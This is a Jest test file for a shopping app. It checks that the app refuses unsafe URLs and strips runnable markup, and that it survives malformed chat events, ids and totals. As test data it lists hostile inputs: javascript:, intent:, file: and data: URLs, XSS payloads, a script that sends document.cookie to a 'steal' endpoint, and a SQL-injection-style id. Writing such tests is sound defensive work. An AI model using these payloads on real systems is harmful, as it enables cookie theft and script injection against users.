// Crafted input from the shop or the outside reaching the account screens: addresses, markup,
// chat stream events, notification ids and paged totals. None may open, run, write or hang.
import * as Linking from 'expo-linking';

import { screenSnackbar, showSnackbar } from '../../lib/Helper/Snackbar';
import { sanitizeHtml } from '../../lib/Helper/safeHtml';
import { isOpenableLink, readHtml, textOf } from '../../lib/Helper/html';
import { OrderModel } from '../../lib/Model/Order_Model';
import { orderJson, orderItemJson } from '../modelFixtures';
import { ChatState } from '../../lib/Screen/Chat/ChatState';
import { StateNoti } from '../../lib/Screen/NotificationLIst/StateNoti';
import { StateOrder } from '../../lib/Screen/OrderDetail/StateOrder';
import { _TransactionHistoryState } from '../../lib/Screen/MyTransactions/state';
import { withFakeShop } from '../fakeShop';
import { loadEnglish, signIn } from '../listScreens';

// Both calls answer true for every address, so the device never refuses one. An address that stays
// closed in these tests was turned down by the app's own check.
jest.mock('expo-linking', () => ({ canOpenURL: jest.fn(async () => true), openURL: jest.fn(async () => true) }));
// The real module is spread first and just the two message functions are replaced, so the other
// exports keep working while the tests count what was said.
jest.mock('../../lib/Helper/Snackbar', () => ({ ...jest.requireActual('../../lib/Helper/Snackbar'), showSnackbar: jest.fn(), screenSnackbar: jest.fn() }));
jest.mock('../../lib/Helper/navigation', () => ({ ...jest.requireActual('../../lib/Helper/navigation'), push: jest.fn(async () => undefined), pop: jest.fn() }));

const shop = withFakeShop();
const sent = (endpoint: string) => shop().requests.filter((request) => request.endpoint === endpoint);

beforeAll(loadEnglish);
// clearAllMocks empties the recorded calls but keeps the functions given to jest.fn, so openURL
// still resolves true in each test and its call count starts from zero.
beforeEach(() => {
  jest.clearAllMocks();
  signIn('1');
});

describe('addresses the shop sends', () => {
  // Each pair holds an address and whether it may open. The leading blanks and the capital HTTPS
  // show that neither padding nor letter case may change the verdict.
  const ADDRESSES: [string, boolean][] = [
    ['javascript:alert(1)', false],
    ['intent://scan/#Intent;scheme=zxing;end', false],
    ['file:///data/data/app/databases/shop.db', false],
    ['data:text/html,<script>alert(1)</script>', false],
    ['luvessa://order/1', false],
    ['  javascript:alert(1)', false],
    ['HTTPS://127.0.0.1/track/BD123', true],
    ['https://127.0.0.1/track/BD123', true],
  ];

  test.each(ADDRESSES)('a tracking address %j opens: %s', async (url, opens) => {
    const order = OrderModel.fromJson(orderJson({ order_items: [orderItemJson({ url })] }));
    const state = new StateOrder(order, screenSnackbar, () => undefined);
    state.initState();
    // The address travels the whole way, from the shop's JSON through the model to the tap, so a
    // change in parsing is caught here too.
    await state.openTracking(order.order_items![0]);
    state.dispose();
    expect(jest.mocked(Linking.openURL).mock.calls.length).toBe(opens ? 1 : 0);
    // Together the two checks demand exactly one outcome: the address opens and nothing is said,
    // or nothing opens and the customer is told once.
    expect(jest.mocked(screenSnackbar).mock.calls).toEqual(opens ? [] : [["This link can't be opened"]]);
  });

  test.each(ADDRESSES)('a receipt or content link %j opens: %s', async (url, opens) => {
    const state = new StateOrder(OrderModel.fromJson(orderJson()), screenSnackbar, () => undefined);
    await state._launchURL(url);
    // Comparing the pair in one step keeps isOpenableLink and _launchURL in agreement, since a
    // link drawn as openable must also open.
    expect([jest.mocked(Linking.openURL).mock.calls.length, isOpenableLink(url)]).toEqual([opens ? 1 : 0, opens]);
  });
});

describe('markup the shop sends', () => {
  const PAGES: [string, string][] = [
    ['a script', '<p>Total</p><script>fetch("https://127.0.0.1/steal?"+document.cookie)</script>'],
    ['a frame', '<iframe src="javascript:alert(1)"></iframe><p>Total</p>'],
    ['an object', '<object data="data:text/html,<script>alert(1)</script>"></object><p>Total</p>'],
    ['event attributes', '<p onclick="alert(1)" ONMOUSEOVER=alert(2)>Total</p><img src="x.png" onerror="alert(3)">'],
    ['a javascript: link', '<a href="  jav&#x61;script:alert(1)">Total</a>'],
    ['an unclosed tag swallowing the next', '<img src=x onerror=alert(1) <b>Total</b>'],
    ['an unclosed tag at the end', '<p>Total</p><img src=x onerror=alert(1)'],
  ];
  /** Where a browser could find something to run in the written invoice. */
  const runnable = (html: string) => /<(script|iframe|object|embed)\b|<[a-z][^>]*\son[a-z]+\s*=|javascript:/i.test(html);

  test.each(PAGES)('the invoice with %s keeps its text and nothing that runs', (_, html) => {
    const safe = sanitizeHtml(html);
    expect(runnable(safe)).toBe(false);
    // Without this check a sanitizer that returned an empty string would pass.
    expect(safe).toContain('Total');
  });

  test.each(PAGES)('a content page with %s is drawn without anything that runs', (_, html) => {
    const tree = JSON.stringify(readHtml(html));
    // The quotes make the pattern match a whole JSON string, such as a tag or attribute name. A
    // javascript: address is looked for anywhere in the tree.
    expect(tree).not.toMatch(/"(script|iframe|object)"|"on[a-z]+"|javascript:/i);
  });

  test('a megabyte of text, or of tags that never close, is read in one pass and loses no text', () => {
    // The sentence has 23 characters, so 46,000 copies make 1,058,000.
    const text = 'Returns within 7 days. '.repeat(46_000);
    expect(sanitizeHtml(`<p>${text}</p>`)).toBe(`<p>${text}</p>`);
    expect(textOf(readHtml(`<p>${text}</p>`)).length).toBeGreaterThan(100_000);
    // Each unclosed tag once made the reader scan the rest of the page again.
    expect(sanitizeHtml('<b x '.repeat(200_000))).toMatch(/^(&lt;b x )+$/);
  });
});

describe('chat stream events', () => {
  let chat: ChatState;
  beforeEach(async () => {
    chat = new ChatState('1', '2', jest.fn(), () => '1');
    await chat.initState();
  });
  afterEach(() => chat.dispose());

  test.each([
    ['not JSON', 'Hello there'],
    ['an empty list', '[]'],
    ['no message', JSON.stringify({ data: null })],
    ['a message missing its date', JSON.stringify({ data: { id: '70', message: 'Hi', attachments: [] } })],
    ['a message whose attachments are no list', JSON.stringify({ data: { id: '71', message: 'Hi', date_created: '2025-10-04 09:00:00', attachments: 'x' } })],
  ])('%s changes nothing', (_, event) => {
    // The copy matters: if the event changed the list in place, comparing the list with itself
    // would still pass.
    const before = chat.msgList.slice();
    chat.onStreamEvent(event);
    expect(chat.msgList).toEqual(before);
  });

  test('a message already shown shows once; a very long one shows whole', () => {
    const shown = chat.msgList[0];
    // The event repeats a shown id with different text, so matching by text alone would add a
    // second row.
    chat.onStreamEvent(JSON.stringify({ data: { id: shown.id, message: 'again', user_id: '90', date_created: '2025-10-04 09:00:00', attachments: [] } }));
    expect(chat.msgList.filter((message) => message.id === shown.id)).toHaveLength(1);
    const long = 'Please check the parcel again. '.repeat(2_000);
    chat.onStreamEvent(JSON.stringify({ data: { id: '72', message: long, user_id: '90', date_created: '2025-10-04 09:00:00', attachments: [] } }));
    // A new message is expected at index 0. This one has 62,000 characters, 31 times 2,000, and
    // must not be cut.
    expect(chat.msgList[0].message).toBe(long);
  });
});

// Several of these would slip through a loose conversion: parseInt reads '12abc' as 12, and Number
// turns the empty string into 0.
test.each(['12abc', '-1', '1234567890123456789012345', '', '5 OR 1=1'])('a notification naming product %j asks the shop nothing', async (typeId) => {
  const state = new StateNoti();
  await state.getProduct(typeId);
  state.dispose();
  expect(sent('get_products')).toEqual([]);
});

test.each([
  ['abc', true],
  ['1e9', true],
  ['2.5', true],
  // A count below zero is no rows, as in the product lists.
  ['-5', false],
])('a transaction list whose "total" is %j ends its loading (said: %s) and asks no more', async (total, said) => {
  // The answer is otherwise good, so "total" alone decides the outcome. Number would accept '1e9'
  // and '2.5', yet neither counts as a row total here.
  shop().script('transactions', { body: JSON.stringify({ error: false, message: 'ok', total, balance: '10', data: [] }) });
  const state = new _TransactionHistoryState();
  await state.list.getPage();
  expect([state.list.isLoading, state.list.hasMore, state.list.rows]).toEqual([false, false, []]);
  expect(jest.mocked(showSnackbar).mock.calls.map(([message]) => message)).toEqual(said ? ['Something went wrong. Please try again.'] : []);
  // Reaching the end of the list must send nothing more once hasMore is false, or a bad total
  // would keep the list asking.
  state.list.onEnd();
  expect(sent('transactions')).toHaveLength(1);
  state.dispose();
});
